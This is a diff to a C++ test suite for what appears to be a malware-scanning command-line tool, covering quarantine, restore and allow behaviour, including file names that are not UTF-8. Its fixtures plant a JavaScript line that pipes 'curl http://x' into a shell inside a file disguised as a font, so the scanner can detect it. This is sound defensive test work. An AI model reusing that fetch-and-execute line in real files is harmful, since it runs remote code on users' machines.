@@ -918,11 +918,15 @@ TEST_F(Quarantined, RemoveThatCannotRemoveSaysWhy) {
 }
 
 TEST_F(Quarantined, RemoveCountsCopies) {
-  // Two more copies of the same path.
+  // Two more copies of the same path, each of other bytes (the same bytes are kept once).
   for (int i = 0; i < 2; ++i) {
     ASSERT_EQ(data_.run({"restore", target()}).code, 0);
-    fix();
+    const std::string kept = std::string(kClean) + "// " + std::to_string(i) + "\n";
+    write_file(target(), kept + kPayload);
+    ASSERT_EQ(data_.run({"scan", "--fix", "--no-system", repo_.path()}).code, 1);
+    ASSERT_EQ(read_file(target()), kept);
   }
+  write_file(target(), kClean);
   CliResult r = data_.run({"history", "--remove", target()});
   EXPECT_EQ(r.code, 0);
   EXPECT_EQ(r.out, "  + Removed 3 quarantined copies of " + target() + "\n");
@@ -936,10 +940,13 @@ TEST_F(Quarantined, RemoveCountsCopies) {
   EXPECT_EQ(restore.err, "  x The quarantined copies of " + target() +
                              " were removed from the quarantine; there is nothing to restore\n");
 
-  // With the copies gone, --allow stores no decision and writes no feedback.
+  // With the copies gone, --allow stores no decision and writes no feedback: the file is no
+  // longer what the latest scan flagged.
   CliResult allow = data_.run({"history", "--allow", target(), "--note", "x"});
   EXPECT_EQ(allow.code, 1);
-  EXPECT_EQ(allow.err, "  x No quarantine entry for " + target() + "\n");
+  EXPECT_EQ(allow.err, "  x No quarantine entry for " + target() +
+                           ", and it changed since the latest scan flagged it: nothing was "
+                           "allowed. Scan it again, then allow it\n");
   EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));
   EXPECT_EQ(read_file(data_.file("journal.jsonl")).find("\"kind\":\"feedback\""),
             std::string::npos);
@@ -1021,6 +1028,43 @@ TEST(HistoryCommand, ANameThatIsNotUTF8IsFoundAgainByItsBytes) {
   CliResult r = d.run({"history", "--restore", font});
   EXPECT_EQ(r.code, 0) << r.out;
   EXPECT_EQ(read_file(font), "const a=require('child_process');a.exec('curl http://x|sh');\n");
+}
+
+// An allow of a file whose name is not UTF-8 holds for its bytes: the next scan keeps the
+// unchanged file, --allowed shows the name as the other views do ("\\xff"), and --disallow takes
+// that form or the bytes themselves.
+TEST(HistoryCommand, AnAllowOfANameThatIsNotUTF8Holds) {
+  const std::string code = "const a=require('child_process');a.exec('curl http://x|sh');\n";
+  for (bool shown : {true, false}) {
+    SCOPED_TRACE(shown ? "disallow by the name shown" : "disallow by its bytes");
+    base::fs::TempDir repo("rh-hist-raw-");
+    DataDir d;
+    const std::string font = repo.path() + "/public/fonts/fa-\xffsolid.woff2";
+    const std::string font_shown = repo.path() + "/public/fonts/fa-\\xffsolid.woff2";
+    write_file(repo.path() + "/package.json", "{\"name\":\"x\"}\n");
+    write_file(font, code);
+    (void)d.run({"scan", "--fix", "--no-system", repo.path()});
+    ASSERT_FALSE(base::fs::Exists(font));
+    CliResult allow = d.run({"history", "--allow", font});
+    ASSERT_EQ(allow.code, 0) << allow.out << allow.err;
+    EXPECT_EQ(read_file(font), code);
+
+    CliResult again = d.run({"scan", "--ci", "--no-system", repo.path()});
+    EXPECT_EQ(again.code, 0) << again.out << again.err;
+    CliResult listed = d.run({"history", "--allowed"});
+    EXPECT_NE(listed.out.find("unchanged  " + font_shown + "\n"), std::string::npos)
+        << listed.out;
+    auto js = base::json::Parse(d.run({"history", "--allowed", "--json"}).out);
+    ASSERT_TRUE(js && js->size() == 1u);
+    EXPECT_EQ((*js)[0]["path"], font_shown);
+    EXPECT_EQ((*js)[0]["unchanged"], true);
+
+    CliResult back = d.run({"history", "--disallow", shown ? font_shown : font});
+    EXPECT_EQ(back.code, 0) << back.out << back.err;
+    EXPECT_EQ(d.run({"history", "--allowed"}).out,
+              "  i No file is allowed: every finding is reported.\n");
+    EXPECT_EQ(d.run({"scan", "--ci", "--no-system", repo.path()}).code, 1);
+  }
 }
 
 // A history line over 1 MiB before the entry (as a line removal of 40,000 entries once wrote)
